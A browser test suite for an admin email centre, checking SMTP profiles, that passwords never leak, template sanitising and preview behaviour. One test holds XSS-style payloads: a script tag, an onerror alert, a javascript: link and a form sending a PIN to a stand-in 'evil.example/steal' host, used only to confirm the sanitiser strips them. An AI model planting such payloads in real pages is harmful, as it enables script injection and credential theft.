// The e-mail centre against the local backend and its real SMTP receiver: opening and its
// failures, SMTP profiles tested over STARTTLS with AUTH, where the password never shows up,
// templates with active content, the design presets and the preview frame.
import { randomUUID } from 'node:crypto';
import { join } from 'node:path';
import type { Page, Response } from 'playwright-core';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import type { StoredMail } from '../../backend/mail/mailer.ts';
import { captureConsole } from '../../backend/testing-logs.ts';
import { createUser, signedInClient } from '../../backend/testing-users.ts';
import { DEVICES, type OpenedPage, type Site, startSite } from './harness.ts';

/**
 * This is the admin's sign-in password: `createUser` sets it and `signedInClient` uses it, so both
 * must get the same value. It is separate from the SMTP password that the secrecy checks search
 * for.
 */
const PASSWORD = 'email-centre-browser-passphrase';
/**
 * The same string goes to `page.route` and `page.unroute`, so a test that holds, counts or
 * replaces calls can take its handler off again. The leading wildcard makes the pattern
 * independent of the site's origin and port.
 */
const FN = '**/functions/v1/admin-email-center';
/**
 * Resolved from this file's directory, so the path does not depend on where the test run is
 * started.
 */
const AXE = join(import.meta.dirname, '../../node_modules/axe-core/axe.min.js');

// The tests share one site, database and signed-in page, and run in the order written. The profile
// saved by the STARTTLS test is edited by the next one, the `hostile_check` template becomes the
// duplicate key of the refused save, and the last test removes the session. Running one alone or
// moving it can break it. The listeners set in `beforeAll` gather dialogs, replies and console
// lines across tests.
describe('e-mail centre', () => {
  let site: Site;
  let opened: OpenedPage;
  let page: Page;
  let admin: { id: string; email: string };
  let sessionJson: string;
  let storageKey: string;
  // Filled across tests and not cleared between them. The STARTTLS test counts entries from zero,
  // so an earlier test that raises a dialog would break its exact comparison.
  const dialogs: string[] = [];
  // Works for one dialog: the handler sets it back to false after whatever dialog comes next, so
  // it has to be set right before the click that asks.
  let declineNext = false;
  const replies: string[] = [];
  // Capture starts while the suite is being collected, before `beforeAll` starts the site, so
  // lines logged during startup are kept too. The page's console messages are pushed into the same
  // array, and one search covers both.
  const logs = captureConsole();
  const logged = logs.lines;

  // Goes to the database directly through `db.admin`, so assertions see stored rows and not what
  // the interface chooses to show. Rows are typed `any`, so a misspelled column yields undefined
  // instead of a type error.
  const sql = async (text: string, params: unknown[] = []) =>
    (await site.backend.backend.ctx.db.admin((tx) => tx.query(text, params))).rows as any[];
  // A function and not a constant, because `site` is unset until `beforeAll` has run.
  const receiverPassword = () => site.backend.backend.ctx.settings.smtpReceiverPassword;
  const notice = () => page.locator('[data-email-notice]');
  // Locators are looked up afresh at each use, so they survive a redraw of the list. `hasText`
  // matches substrings: "Local receiver" also finds "Local receiver (edited) · Default". If two
  // rows match, an action such as a click fails.
  const row = (name: string) => page.locator('.email-row', { has: page.locator('h3', { hasText: name }) });

  // The tabs are awaited first because a wait for "detached" succeeds at once when the status
  // panel has not been drawn yet. When this returns, the loading panel is gone and the lists can
  // be read.
  async function openCentre() {
    await page.click('.nav-list [data-email-center]');
    await page.locator('.email-centre .email-tabs').waitFor();
    await page.locator('.email-centre .email-status-panel').waitFor({ state: 'detached' });
  }

  // `:text-is` needs the exact label, where a plain text match would accept part of one. Waiting
  // for the active class keeps later reads from hitting the previous tab's content.
  async function tab(label: string) {
    await page.click(`.email-tab:text-is("${label}")`);
    await page.locator('.email-tab.active', { hasText: label }).waitFor();
  }

  // Fills and submits but does not wait for the outcome; each caller waits for its own notice or
  // row. Host, port and username are the local receiver's in each case, so a caller that passes a
  // wrong password changes nothing else about the connection.
  async function fillProfile(p: { name: string; password: string; secure?: boolean }) {
    const form = page.locator('form[data-email-form="profile"]');
    await form.locator('[name="name"]').fill(p.name);
    await form.locator('[name="host"]').fill('127.0.0.1');
    await form.locator('[name="port"]').fill(String(site.backend.smtp.port));
    // Leaving `secure` out selects "false", which the list shows as STARTTLS; true is shown as
    // Implicit TLS.
    await form.locator('[name="secure"]').selectOption(p.secure ? 'true' : 'false');
    await form.locator('[name="username"]').fill(site.backend.smtp.user);
    await form.locator('[name="password"]').fill(p.password);
    await form.locator('[name="from_email"]').fill('no-reply@veltaro.local');
    await form.locator('button[type="submit"]').click();
  }

  // The relative path resolves against the browser context's base URL. The request is made outside
  // the page, so it does not show up in the page's request or response listeners.
  const mailbox = async (): Promise<StoredMail[]> => (await page.request.get('/dev/mailbox.json')).json();

  // The order matters: the user must exist before the membership row can name its id, the session
  // is fetched before the page needs it, and the listeners are attached before the admin page
  // loads so that its first calls are recorded.
  beforeAll(async () => {
    site = await startSite();
    const email = `ifeoma-${Date.now()}-${randomUUID().slice(0, 4)}@example.com`;
    const u = await createUser(site.backend, { email, password: PASSWORD, fullName: 'Ifeoma Nwosu' });
    admin = { id: u.id, email };
    await sql(
      `insert into public.admin_memberships (user_id, active, role, permissions) values ($1, true, 'super_admin', array['all'])`,
      [admin.id],
    );
    // The session is obtained through the client library and planted in the browser, so these
    // tests do not depend on the login form.
    const client = await signedInClient(site.backend, email, PASSWORD);
    sessionJson = JSON.stringify((await client.auth.getSession()).data.session);
    storageKey = `sb-${new URL(site.url).hostname.split('.')[0]}-auth-token`;
    // without the page's script rule, so that axe can be added: the sandbox and the server's cleaning still apply
    opened = await site.open('/lumo/admin/login/', { ...DEVICES.wide, bypassCSP: true });
    page = opened.page;
    // Once a dialog listener exists, Playwright leaves each dialog open until it is answered, and
    // the page stands still meanwhile. Confirms are accepted unless `declineNext` is set; other
    // kinds are dismissed, but still recorded, which is how an alert from template content would
    // be noticed.
    page.on('dialog', (d) => {
      dialogs.push(`${d.type()}: ${d.message()}`);
      const accept = d.type() === 'confirm' && !declineNext;
      declineNext = false;
      void (accept ? d.accept() : d.dismiss());
    });
    // Keeps the raw bodies of function and REST replies for the password search later on. The
    // listener belongs to this page alone, so a second page opened in the same context adds
    // nothing.
    page.on('response', async (r: Response) => {
      if (!/\/(functions|rest)\/v1\//.test(r.url())) return;
      try {
        replies.push(await r.text());
      } catch {
        // a navigation dropped the body
      }
    });
    page.on('console', (m) => logged.push(m.text()));
    // Local storage belongs to an origin, so the session is written while the login page of the
    // same site is open, before going to the admin page. `evaluate` passes a single argument,
    // hence the pair.
    await page.evaluate(([k, v]) => localStorage.setItem(k, v), [storageKey, sessionJson] as const);
    await page.goto('/admin/');
    await page.locator('.app-shell:not([hidden])').waitFor();
  });
  afterAll(async () => {
    // The console is restored first, so it comes back even if closing the site fails. The optional
    // call covers a `startSite` that threw before `site` was assigned.
    logs.restore();
    await site?.close();
  });

  it('puts its entry right after Email Operations and opens in place of the overview', async () => {
    await page.locator('.nav-list [data-email-center]').waitFor({ state: 'attached' });
    // Walks from the Email Operations entry to its list item, then to the next item, and looks for
    // the centre's entry there. A missing step gives undefined, so the comparison below fails with
    // a readable difference instead of a thrown error.
    const after = await page
      .locator('.nav-list [data-ops-module="Email Operations"]')
      .evaluate(
        (a) => a.closest('li')?.nextElementSibling?.querySelector('[data-email-center]')?.textContent,
      );
    expect(after).toBe('✉Email Centre');
    expect(await page.locator('.nav-list [data-email-center]').count()).toBe(1);
    // The overview has to be visible first, otherwise finding it hidden after opening would prove
    // nothing.
    await page.locator('#adminOverview:not([hidden])').waitFor();
    await openCentre();
    expect(await page.isHidden('#adminOverview')).toBe(true);
    expect(await page.textContent('#adminBreadcrumb')).toBe('Email Centre');
    expect(await page.getAttribute('.nav-list [data-email-center]', 'aria-current')).toBe('page');
    expect(await page.locator('.nav-list .nav-item.active').count()).toBe(1);
    expect(await page.locator('.email-tab').allTextContents()).toEqual([
      'Compose & Recipients',
      'SMTP Profiles',
      'Templates',
      'Campaigns & Delivery',
      'Email Outbox',
    ]);
    expect(await page.textContent('.email-tab.active')).toBe('Compose & Recipients');
    expect(await page.textContent('.email-centre h1')).toBe('Email Centre');
    expect(await page.textContent('.email-centre .eyebrow')).toBe('VELTARO OPERATIONS');
  });

  it('adds its entry last when the sidebar has no Email Operations entry', async () => {
    // A new page in the same context shares local storage and is therefore signed in already,
    // while its route handler leaves the main page's requests alone.
    const other = await opened.context.newPage();
    // without the operations navigation the page keeps its static sidebar
    await other.route('**/assets/js/admin-operations-nav.js*', (r) =>
      r.fulfill({ status: 200, contentType: 'text/javascript', body: '' }),
    );
    await other.goto('/admin/');
    const last = other.locator('.nav-list > li:last-child [data-email-center="true"]');
    await last.waitFor({ state: 'attached' });
    expect(await last.textContent()).toBe('✉Email Centre');
    expect(await other.locator('.nav-list [data-ops-module="Email Operations"]').count()).toBe(0);
    await other.close();
  });

  it('saves a profile for the receiver, tests it over STARTTLS with AUTH and never shows its password', async () => {
    await openCentre();
    await tab('SMTP Profiles');
    // Holds only while no profile has been saved, so this test must come before the others that
    // add one.
    expect(await page.textContent('.email-list')).toContain(
      'No SMTP profiles configured yet. Add one above, then send a test message before using it for campaigns.',
    );
    expect(await page.inputValue('[name="port"]')).toBe('587');
    expect(await page.inputValue('[name="from_name"]')).toBe('Veltaro');
    expect(await page.getAttribute('[name="password"]', 'required')).toBe('');
    await fillProfile({ name: 'Local receiver', password: receiverPassword() });
    await expect
      .poll(() => notice().textContent())
      .toBe('SMTP profile saved. Run a test before sending real campaigns.');
    const saved = row('Local receiver');
    await saved.waitFor();
    expect(await saved.textContent()).toContain(
      `Veltaro <no-reply@veltaro.local> · 127.0.0.1:${site.backend.smtp.port} · STARTTLS`,
    );
    expect(await saved.locator('.status-tag').allTextContents()).toEqual(['active', 'not-tested']);

    // no recipient: an error and no call
    const calls: string[] = [];
    // Records only calls to the centre's function. It is kept in a constant because `page.off`
    // needs the same function object to remove the listener.
    const count = (r: { url(): string }) => r.url().includes('admin-email-center') && calls.push(r.url());
    page.on('request', count);
    await saved.locator('[data-email-action="test-profile"]').click();
    await expect
      .poll(() => notice().textContent())
      .toBe('Enter a test recipient email above the profile list.');
    expect(await notice().getAttribute('class')).toContain('is-error');
    // declined: no call either
    const recipient = `ops-${Date.now()}@example.com`;
    await page.fill('#emailTestTo', recipient);
    declineNext = true;
    await saved.locator('[data-email-action="test-profile"]').click();
    // Exactly one dialog so far also shows that the earlier click without a recipient stopped
    // before asking for confirmation.
    await expect.poll(() => dialogs.length).toBe(1);
    // Absence cannot be awaited, so a short pause gives an unwanted request time to start before
    // the listener is removed and the list is checked.
    await page.evaluate(() => new Promise((r) => setTimeout(r, 50)));
    page.off('request', count);
    expect(calls).toEqual([]);
    expect(await saved.locator('.status-tag').allTextContents()).toEqual(['active', 'not-tested']);

    await saved.locator('[data-email-action="test-profile"]').click();
    await expect.poll(() => saved.locator('.status-tag').allTextContents()).toEqual(['active', 'passed']);
    expect(await notice().textContent()).toContain(
      `SMTP test accepted by 127.0.0.1:${site.backend.smtp.port} for ${recipient}.`,
    );
    // Two identical entries: the declined attempt and the accepted one. The click without a
    // recipient added none.
    expect(dialogs).toEqual(Array(2).fill(`confirm: Send a real SMTP test message to ${recipient}?`));
    expect(await saved.locator('.status-tag.tone-good').textContent()).toBe('passed');

    // The recipient contains the current time, so this finds the message of this run's test and no
    // other.
    const mail = (await mailbox()).find((m) => m.to === recipient);
    expect(mail).toMatchObject({ subject: 'Veltaro SMTP test' });
    expect(mail!.from).toContain('no-reply@veltaro.local');
    // In the standard protocol names, the S in ESMTPSA stands for TLS and the A for
    // authentication. The receiving server writes this header, so it confirms both from the other
    // end of the connection.
    expect(mail!.headers.received).toContain('with ESMTPSA');

    // where the password must not be: replies, REST, audit, the DOM, logs; the table has ciphertext
    const secret = receiverPassword();
    const [stored] = await sql('select password_encrypted from public.smtp_profiles where name = $1', [
      'Local receiver',
    ]);
    expect(stored.password_encrypted).toMatch(/^v1\./);
    expect(stored.password_encrypted).not.toContain(secret);
    // Queries the table with the page's own client, under the admin's session. The whole result is
    // serialized, data and error alike, so a secret in either part would be found.
    const rest = await page.evaluate(async () => {
      const r = await (window as any).VeltaroSupabase.from('smtp_profiles').select('*');
      return JSON.stringify(r);
    });
    const audit = await sql('select metadata::text as m from public.admin_audit_events where actor_id = $1', [
      admin.id,
    ]);
    // `outerHTML` holds attributes and text but not what was typed into a field, so the current
    // values of inputs and textareas are added to the search.
    const dom = await page.evaluate(
      () =>
        document.documentElement.outerHTML +
        Array.from(document.querySelectorAll('input, textarea'))
          .map((i) => (i as HTMLInputElement).value)
          .join('\n'),
    );
    // Neither form may appear in any of the five places: the plain password, and also the stored
    // ciphertext, which is of no use to the browser.
    for (const place of [replies.join('\n'), rest, JSON.stringify(audit), dom, logged.join('\n')]) {
      expect(place).not.toContain(secret);
      expect(place).not.toContain(stored.password_encrypted);
    }
  });

  it('shows a wrong password as a refused sign-in; an edit with an empty password passes unless the server changes', async () => {
    await openCentre();
    await tab('SMTP Profiles');
    // Only the password differs from a working profile, so the failure can be put down to the
    // sign-in and not to the host, port or security mode.
    await fillProfile({ name: 'Mistyped receiver', password: 'not-the-password', secure: false });
    const bad = row('Mistyped receiver');
    await bad.waitFor();
    await page.fill('#emailTestTo', 'ops@example.com');
    await bad.locator('[data-email-action="test-profile"]').click();
    await expect.poll(() => bad.locator('.status-tag').allTextContents()).toEqual(['active', 'failed']);
    expect(await bad.locator('.status-tag.tone-bad').textContent()).toBe('failed');
    // the fixed words only: nothing of what the server said
    expect(await bad.locator('.email-error').textContent()).toBe(
      'Last error: The SMTP server refused the sign-in.',
    );
    expect(await notice().textContent()).toBe('SMTP test failed: The SMTP server refused the sign-in.');
    expect(await notice().getAttribute('class')).toContain('is-error');

    // edit the good one, leave the password empty: the stored one is kept and still works
    await row('Local receiver').locator('[data-email-action="edit-profile"]').click();
    // The form is redrawn for editing; without this wait the checks below could read the empty
    // form for a new profile.
    await page.locator('h2', { hasText: 'Edit SMTP profile' }).waitFor();
    expect(await page.inputValue('[name="password"]')).toBe('');
    expect(await page.getAttribute('[name="password"]', 'required')).toBeNull();
    expect(await page.inputValue('[name="name"]')).toBe('Local receiver');
    await page.fill('[name="name"]', 'Local receiver (edited)');
    await page.check('[name="is_default"]');
    await page.click('form[data-email-form="profile"] button[type="submit"]');
    // Includes the "Default" suffix, so the wait ends only when both the new name and the default
    // flag have reached the list.
    const edited = row('Local receiver (edited) · Default');
    await edited.waitFor();
    // The heading goes back to "Add" after a successful save, which shows that edit mode has
    // ended.
    await page.locator('h2', { hasText: 'Add SMTP profile' }).waitFor();
    await page.fill('#emailTestTo', 'ops@example.com');
    await edited.locator('[data-email-action="test-profile"]').click();
    await expect.poll(() => notice().textContent()).toContain('SMTP test accepted');
    expect(await edited.locator('.status-tag').allTextContents()).toEqual(['active', 'passed']);
    // The default profile is listed first.
    expect(await page.locator('.email-row h3').first().textContent()).toBe(
      'Local receiver (edited) · Default',
    );

    // pointed at another host, the stored password does not follow: it must be typed again
    await edited.locator('[data-email-action="edit-profile"]').click();
    await page.locator('h2', { hasText: 'Edit SMTP profile' }).waitFor();
    // The new host usually leads to the same machine as 127.0.0.1. The save is refused all the
    // same, because the changed setting counts and not where it leads.
    await page.fill('[name="host"]', 'localhost');
    await page.click('form[data-email-form="profile"] button[type="submit"]');
    await expect
      .poll(() => notice().textContent())
      .toBe(
        'Enter the SMTP password again: changing the host, port, security mode or username clears the stored one.',
      );
    expect(await notice().getAttribute('class')).toContain('is-error');
    // Leaves edit mode, so that the next `fillProfile` creates a new profile instead of changing
    // this one.
    await page.click('[data-email-action="cancel-profile"]');

    // implicit TLS is sent as true and listed so
    await fillProfile({ name: 'Implicit receiver', password: 'whatever-it-is', secure: true });
    // This profile is only saved and listed; no test message is sent with it.
    await row('Implicit receiver').waitFor();
    expect(await row('Implicit receiver').textContent()).toContain(
      ':' + site.backend.smtp.port + ' · Implicit TLS',
    );
    const [implicit] = await sql('select secure from public.smtp_profiles where name = $1', [
      'Implicit receiver',
    ]);
    expect(implicit.secure).toBe(true);
  });

  it('previews and keeps out scripts, handlers, javascript: links and forms', async () => {
    await openCentre();
    await tab('Templates');
    expect(await page.textContent('form[data-email-form="template"]')).toBeTruthy();
    expect(await page.inputValue('[name="template_key"]')).toBe('announcement');
    expect(await page.inputValue('[name="category"]')).toBe('marketing');
    expect(await page.inputValue('[name="html_body"]')).toContain('{{unsubscribe_url}}');
    expect(await page.inputValue('[name="text_body"]')).toBe(
      'Hello {{first_name}},\n\nWe are making it easier to manage your money. Open Veltaro to see the latest news and account updates.\n\nOpen Veltaro: {{site_url}}\n\nNeed help? support@veltaro.ng',
    );
    // the automated notices' templates ship with the product
    const shipped = (await page.textContent('.email-list')) ?? '';
    expect(shipped).not.toContain('No templates available.');
    for (const name of ['Account Verified', 'Deposit Successful', 'Money Received', 'Transfer Successful'])
      expect(shipped).toContain(name);

    // Each line in the middle carries one kind of active content. The heading and the unsubscribe
    // link are harmless, and the heading is looked for later, so a cleaner that simply dropped
    // everything would fail as well. The script leaves a mark on the top window and raises an
    // alert, which gives two independent signs of having run.
    const hostile = [
      '<h1>Hello {{first_name}}</h1>',
      '<script>window.top.__ran = 1; alert("script")</script>',
      '<img src="https://example.com/x.png" onerror="alert(\'onerror\')">',
      '<a href="javascript:alert(\'link\')">Claim</a>',
      '<form action="https://evil.example/steal"><input name="pin"><button>Go</button></form>',
      '<a href="{{unsubscribe_url}}">Unsubscribe</a>',
    ].join('\n');
    await page.fill('[name="template_key"]', 'hostile_check');
    await page.fill('[name="name"]', 'Hostile check');
    await page.fill('[name="subject"]', 'Hello {{first_name}}');
    await page.fill('[name="html_body"]', hostile);
    await page.click('form[data-email-form="template"] button[type="submit"]');
    await expect.poll(() => notice().textContent()).toBe('Branded email template saved.');
    const saved = row('Hostile check');
    await saved.waitFor();
    expect(await saved.textContent()).toContain('hostile_check · marketing · Hello {{first_name}}');
    expect(await saved.locator('.status-tag').textContent()).toBe('active');

    await saved.locator('[data-email-action="select-preview"]').click();
    const frame = page.locator('iframe[title="Email preview"]');
    await frame.waitFor();
    expect(await frame.getAttribute('sandbox')).toBe('');
    const srcdoc = (await frame.getAttribute('srcdoc')) ?? '';
    expect(srcdoc).toContain('<h1>Hello Ada</h1>');
    // Searches the markup itself, so it does not lean on the frame's sandbox. Looking for `alert(`
    // also catches script text left behind after its tag was removed.
    for (const gone of ['<script', 'onerror', 'javascript:', '<form', '<input', 'alert('])
      expect(srcdoc).not.toContain(gone);
    expect(await page.textContent('.email-preview-subject')).toBe('Subject: Hello Ada');
    expect(await page.textContent('.email-preview-preheader')).toBe('No preheader');
    await page.waitForTimeout(0);
    expect(await page.evaluate(() => (window as any).__ran)).toBeUndefined();
    // Earlier tests left confirms in the shared list, so those are filtered out; what remains
    // would be an alert or prompt raised by the template.
    expect(dialogs.filter((d) => !d.startsWith('confirm:'))).toEqual([]);
    // the rendered document holds the content, not the active parts
    const inner = page.frameLocator('iframe[title="Email preview"]');
    expect(await inner.locator('h1').textContent()).toBe('Hello Ada');
    expect(await inner.locator('script, form, input').count()).toBe(0);
  });

  it('loads a design into the editor with a page-built preview; the frame is 390 px on mobile', async () => {
    await openCentre();
    await tab('Templates');
    expect(await page.locator('.email-design h3').allTextContents()).toEqual([
      'Account Verified',
      'Verification Code',
      'Money Received',
      'Deposit Successful',
      'Transfer Successful',
    ]);
    await page.click('[data-email-action="use-design"][data-design="transfer_successful"]');
    await expect
      .poll(() => notice().textContent())
      .toBe(
        'Transfer Successful design loaded. Sample transaction/session values are clearly illustrative; save the template before using it.',
      );
    expect(await page.textContent('form[data-email-form="template"]')).toBeTruthy();
    expect(await page.locator('.email-panel h2', { hasText: 'branded template' }).textContent()).toBe(
      'Create branded template',
    );
    expect(await page.inputValue('[name="template_key"]')).toBe('transfer_successful');
    expect(await page.inputValue('[name="category"]')).toBe('transactional');
    expect(await page.inputValue('[name="text_body"]')).toBe(
      'Transfer Successful — Veltaro\n\nYour money has been successfully sent to the recipient. The transaction has been completed.\n\n{{site_url}}\n\nSupport: support@veltaro.ng',
    );
    const inner = page.frameLocator('iframe[title="Email preview"]');
    const text = (await inner.locator('body').textContent()) ?? '';
    expect(text).toContain('₦50.00');
    expect(text).toContain('SESSION-EXAMPLE-ONLY');
    expect(text).toContain('Transfer fee');
    expect(await page.textContent('.email-preview-subject')).toBe(
      'Subject: Your Veltaro transfer was successful',
    );
    // The id tells the two sources apart: a preview built in the page carries the design's name,
    // one from the server carries the template's database id, as checked at the end of this test.
    expect(await page.getAttribute('.email-preview', 'data-preview-id')).toBe(
      'design-preview-transfer_successful',
    );

    // not saved yet: no preview from the server
    await page.click('[data-email-action="preview-template"]');
    await expect.poll(() => notice().textContent()).toBe('Save the template before previewing it.');
    expect(await notice().getAttribute('class')).toContain('is-error');

    const wrap = page.locator('.email-frame-wrap');
    const frame = page.locator('iframe[title="Email preview"]');
    // `clientWidth` includes padding but not borders. With a wrap of 824 the frame is expected to
    // be 800 wide; the measured width is rounded because a bounding box can hold fractions.
    const wrapWidth = await wrap.evaluate((el) => el.clientWidth - 24);
    expect(Math.round((await frame.boundingBox())!.width)).toBe(wrapWidth);
    await page.click('[data-email-action="preview-mobile"]');
    await expect.poll(async () => Math.round((await frame.boundingBox())!.width)).toBe(390);
    expect(await page.getAttribute('[data-email-action="preview-mobile"]', 'aria-pressed')).toBe('true');
    // the design stays in the editor through the redraw
    expect(await page.inputValue('[name="template_key"]')).toBe('transfer_successful');

    // this key ships with the product: saving the design again is refused, the shipped one previews
    // from the server under its own id
    await page.click('form[data-email-form="template"] button[type="submit"]');
    await expect
      .poll(() => notice().textContent())
      .toBe('A template with this key already exists. Edit it instead.');
    // The refused save leaves the shipped template as it was, so its row is opened for editing to
    // get a template that has a server id.
    await row('Transfer Successful').locator('[data-email-action="edit-template"]').click();
    await page.locator('.email-panel h2', { hasText: 'Edit branded template' }).waitFor();
    await page.click('[data-email-action="preview-template"]');
    await page.locator('.email-preview').waitFor();
    const [t] = await sql(`select id from public.email_templates where template_key = 'transfer_successful'`);
    expect(await page.getAttribute('.email-preview', 'data-preview-id')).toBe(t.id);
  });

  it('shows a refused save’s reason and keeps what was typed', async () => {
    await openCentre();
    await tab('Templates');
    // This key was saved by the earlier test on active content, which is what makes the save a
    // duplicate here.
    await page.fill('[name="template_key"]', 'hostile_check');
    await page.fill('[name="name"]', 'Duplicate');
    await page.fill('[name="subject"]', 'Again');
    // while the save runs the button says so, and a second submit sends nothing
    let release!: () => void;
    const held = new Promise<void>((r) => {
      release = r;
    });
    let saves = 0;
    // Holds back only saves and lets the centre's other actions through. The count goes up before
    // the wait, so a second save would be counted even while the first is still held.
    await page.route(FN, async (route) => {
      if (route.request().postDataJSON()?.action === 'save_template') {
        saves += 1;
        await held;
      }
      await route.continue();
    });
    const submit = page.locator('form[data-email-form="template"] button[type="submit"]');
    await submit.click();
    await expect.poll(() => submit.textContent()).toBe('Saving…');
    expect(await submit.isDisabled()).toBe(true);
    // `requestSubmit` fires the form's submit event without the button. A click would not do,
    // because Playwright waits for a disabled button to become enabled.
    await page
      .locator('form[data-email-form="template"]')
      .evaluate((f: HTMLFormElement) => f.requestSubmit());
    // Released only after the second submit, so that both fall within the time the first save is
    // running.
    release();
    await expect
      .poll(() => notice().textContent())
      .toBe('A template with this key already exists. Edit it instead.');
    await page.unroute(FN);
    expect(saves).toBe(1);
    expect(await notice().getAttribute('class')).toContain('is-error');
    expect(await page.inputValue('[name="name"]')).toBe('Duplicate');
    expect(await page.textContent('form[data-email-form="template"] button[type="submit"]')).toBe(
      'Save template',
    );
    expect(await page.isEnabled('form[data-email-form="template"] button[type="submit"]')).toBe(true);
  });

  it('has no serious accessibility problems on its tabs', async () => {
    await openCentre();
    // The axe script lives on the page's window and survives tab changes, but a navigation would
    // drop it, so it is added after the centre is open.
    await page.addScriptTag({ path: AXE });
    for (const label of ['Compose & Recipients', 'SMTP Profiles', 'Templates', 'Campaigns & Delivery']) {
      await tab(label);
      // Loads a design first, so that the check covers the editor and preview in use and not just
      // the tab's initial state.
      if (label === 'Templates') await page.click('[data-design="account_verified"]');
      // Runs inside the page and reduces each serious or critical finding to text, such as
      // "color-contrast: .a, .b", because only plain data can be handed back to the test.
      const violations = await page.evaluate(async () => {
        const r = await (window as any).axe.run(document.getElementById('adminWorkspace'), {
          resultTypes: ['violations'],
        });
        return r.violations
          .filter((v: any) => v.impact === 'serious' || v.impact === 'critical')
          .map((v: any) => `${v.id}: ${v.nodes.map((n: any) => n.target.join(' ')).join(', ')}`);
      });
      // The label is on both sides so that a failure names the tab it came from.
      expect({ label, violations }).toEqual({ label, violations: [] });
    }
  });

  it('a page chosen while the list loads stays on screen when the reply arrives', async () => {
    let release!: () => void;
    const held = new Promise<void>((r) => {
      release = r;
    });
    // Holds every call to the function, so the loading panel stays up until `release` is called.
    await page.route(FN, async (route) => {
      await held;
      await route.continue();
    });
    await page.click('.nav-list [data-email-center]');
    await page.locator('.email-status-panel').waitFor();
    expect(await page.textContent('.email-status-panel')).toContain(
      'Loading saved SMTP profiles, branded templates, campaigns and recipient records…',
    );
    await page.click('.nav-list [data-ops-module="Support"]');
    await expect.poll(() => page.textContent('#adminBreadcrumb')).toBe('Support');
    // The wait is set up before the release; registered afterwards, it could miss an event that
    // had already fired.
    const reply = page.waitForEvent('requestfinished', (r) => r.url().includes('admin-email-center'));
    release();
    await reply;
    // Support takes the workspace over once its own page paints, on a loaded machine later than
    // the reply; the centre's reply, handled in the tasks that follow it, must not take it back
    await expect.poll(() => page.locator('.email-centre').count()).toBe(0);
    // Waits for one animation frame and one further task, which gives the page's handling of the
    // reply time to run. The poll above shows that the centre has gone, the check below that it
    // has not come back.
    await page.evaluate(() => new Promise((r) => requestAnimationFrame(() => setTimeout(r, 0))));
    expect(await page.locator('.email-centre').count()).toBe(0);
    expect(await page.textContent('#adminBreadcrumb')).toBe('Support');
    expect(await page.getAttribute('.nav-list [data-email-center]', 'aria-current')).toBeNull();
    await page.unroute(FN);
  });

  it('shows the failure panel when the list fails, and loads on “Retry loading”', async () => {
    // The route handler reads this variable at each request, so changing it alters the next reply
    // without a new handler.
    let reason = 'Mail service is down.';
    // The reply has status 200 and carries the failure in its body, so the page has to look at
    // `error` and cannot go by the status alone.
    await page.route(FN, (route) =>
      route.fulfill({
        status: 200,
        contentType: 'application/json',
        body: JSON.stringify({ error: reason }),
      }),
    );
    await page.click('.nav-list [data-email-center]');
    await page.locator('.email-status-panel h2', { hasText: 'Email Centre could not load' }).waitFor();
    expect(await page.textContent('.email-status-panel [role="alert"]')).toBe(
      'Email Centre could not load: Mail service is down.',
    );
    expect(await notice().textContent()).toBe('Email Centre could not load: Mail service is down.');
    // a retry that fails again keeps the panel, with the new reason
    reason = 'Still down.';
    await page.click('[data-email-action="refresh"]:text-is("Retry loading")');
    await expect
      .poll(() => page.textContent('.email-status-panel [role="alert"]'))
      .toBe('Email Centre could not load: Still down.');
    // With the handler gone, the next retry reaches the real backend and can succeed.
    await page.unroute(FN);
    await page.click('[data-email-action="refresh"]:text-is("Retry loading")');
    await page.locator('.email-status-panel').waitFor({ state: 'detached' });
    expect(await page.textContent('.email-tab.active')).toBe('Compose & Recipients');
  });

  // Kept last because it takes away the session the other tests rely on. Only the stored entry is
  // removed, without a reload, so the page must notice the loss when the centre is opened.
  it('goes to the admin sign-in page when the session is gone at opening', async () => {
    await page.evaluate((k) => localStorage.removeItem(k), storageKey);
    await page.click('.nav-list [data-email-center]');
    await page.waitForURL('**/lumo/admin/login/');
  });
});
